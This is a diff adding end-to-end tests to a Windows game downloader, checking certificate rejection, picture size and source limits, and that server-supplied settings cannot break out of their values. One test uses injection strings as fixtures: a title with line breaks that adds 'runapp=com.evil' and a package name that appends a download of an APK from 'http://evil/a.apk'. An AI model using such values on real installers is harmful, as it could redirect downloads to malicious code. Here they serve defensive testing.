@@ -12,6 +12,7 @@
 #include <filesystem>
 
 #include "app/QmDownloaderModel.h"
+#include "app/app_constants.h"
 #include "app/outside_components.h"
 #include "support/standin_client.h"
 #include "support/test_support.h"
@@ -228,6 +229,10 @@ TEST_F(EndToEnd, FailedDownloadsEndInTheFailurePageAndNothingRuns) {
         {"unsigned", L"unsigned", "", allRefused},
         {"tampered", L"tampered", "", allRefused},
         {"untrusted", L"untrusted", "", allRefused},
+        // Under the trusted root, but not the publisher's code-signing certificate.
+        {"server certificate", L"serverauth", "", allRefused},
+        {"e-mail certificate", L"email", "", allRefused},
+        {"another publisher", L"otherpublisher", "", allRefused},
     };
     for (const Case& c : cases) {
         SCOPED_TRACE(c.name);
@@ -295,6 +300,70 @@ TEST_F(EndToEnd, PicturesCutOffOnTheWayAreNotKept) {
     for (const auto& entry : std::filesystem::directory_iterator(data)) files += entry.is_regular_file();
     EXPECT_EQ(files, 2u);  // the landscape picture and data.ini, no leftovers
     DeleteFileW(desktopLink(L"Tolmara").c_str());
+}
+
+TEST_F(EndToEnd, PicturesPastTheLimitOrOffTheNetworkAreNotKept) {
+    const std::string https = si::httpsBase();
+    const std::string cap = std::to_string(app::kMaxPictureBytes);
+    const std::string over = std::to_string(app::kMaxPictureBytes + 1);
+    ASSERT_TRUE(si::route(R"({"path":"/pics/h.jpg","size":)" + cap + "}"));
+    ASSERT_TRUE(si::route(R"({"path":"/pics/v.jpg","size":)" + over + "}"));
+    TempDir elsewhere;
+    const std::wstring local = elsewhere.file(L"local.ico");
+    ASSERT_TRUE(writeFile(local, std::string(766, 'i')));
+    QmDownloaderModel::teardown();
+    QmDownloaderModel& model = QmDownloaderModel::instance();
+    model.setInstallPath(installPath);
+    GameSettings& game = model.gameSettings;
+    game.launchPictureH = utility::text::fromUtf8(https + "/pics/h.jpg");
+    game.launchPictureV = utility::text::fromUtf8(https + "/pics/v.jpg");
+    game.shortcutIconUrl = L"file:///" + local;
+    game.shortcutName = L"Tolmara";
+    bool finished = false;
+    model.onInstallFinished = [&](bool) { finished = true; };
+    model.startInstall();  // no installer on disk: only the settings matter here
+    ASSERT_TRUE(pumpUntil([&] { return finished; }, 120000));
+
+    const std::wstring data = installPath + L"data\\";
+    EXPECT_EQ(readFile(data + L"launch_1920.jpg").size(), app::kMaxPictureBytes);
+    EXPECT_EQ(si::requests("/pics/v.jpg").size(), 3u);
+    EXPECT_FALSE(utility::ufile::fileExists(data + L"launch_1080.jpg"));
+    // The local file never became the icon, so there is no shortcut.
+    EXPECT_FALSE(utility::ufile::fileExists(data + L"Tolmara.ico"));
+    EXPECT_FALSE(utility::ufile::fileExists(desktopLink(L"Tolmara")));
+    DeleteFileW(desktopLink(L"Tolmara").c_str());
+}
+
+TEST_F(EndToEnd, ConfigurationTextStaysInsideItsSettingsValue) {
+    // A title that tries to start new lines of the settings file, and a
+    // package name that tries to close its argument and add launch options.
+    ASSERT_TRUE(si::route(R"({"path":"/vuz/properties","body":)" +
+                          si::quote(R"({"code":0,"data":{"startupTitle":"Tolmara\r\n[setting]\r\nrunapp=com.evil\r\nadshow=1",)"
+                                    R"("packageName":"com.kvbr.tolmqb\" |downloadapkurl=http://evil/a.apk|package=com.evil"}})") +
+                          "}"));
+    QmDownloaderModel::teardown();
+    QmDownloaderModel& model = QmDownloaderModel::instance();
+    model.setInstallPath(installPath);
+    model.openid = L"402511";
+    model.packageName = L"com.kvbr.tolmqb";
+    model.gameSettings.runapp = L"com.kvbr.tolmqb";
+    LogCapture log;
+    ModelTestPeer::getPackageByOpenID(model);
+    ASSERT_EQ(si::requests("/vuz/properties").size(), 1u);
+    EXPECT_TRUE(log.contains(L"packageName is no package name, ignored: "));
+    EXPECT_EQ(model.packageName, L"com.kvbr.tolmqb");
+    EXPECT_TRUE(model.gamePackages.empty());
+
+    bool finished = false;
+    model.onInstallFinished = [&](bool) { finished = true; };
+    model.startInstall();  // no installer on disk: only the settings matter here
+    ASSERT_TRUE(pumpUntil([&] { return finished; }, 60000));
+    const std::wstring ini = installPath + L"data\\data.ini";
+    EXPECT_EQ(readFile(ini),
+              "[setting]\r\nadshow=0\r\ntitle=Tolmara[setting]runapp=com.eviladshow=1\r\nrunapp=com.kvbr.tolmqb\r\n");
+    wchar_t runapp[256] = {};
+    GetPrivateProfileStringW(L"setting", L"runapp", L"", runapp, 256, ini.c_str());
+    EXPECT_STREQ(runapp, L"com.kvbr.tolmqb");
 }
 
 TEST_F(EndToEnd, ASilentConversionServiceDoesNotHoldUpTheInstall) {
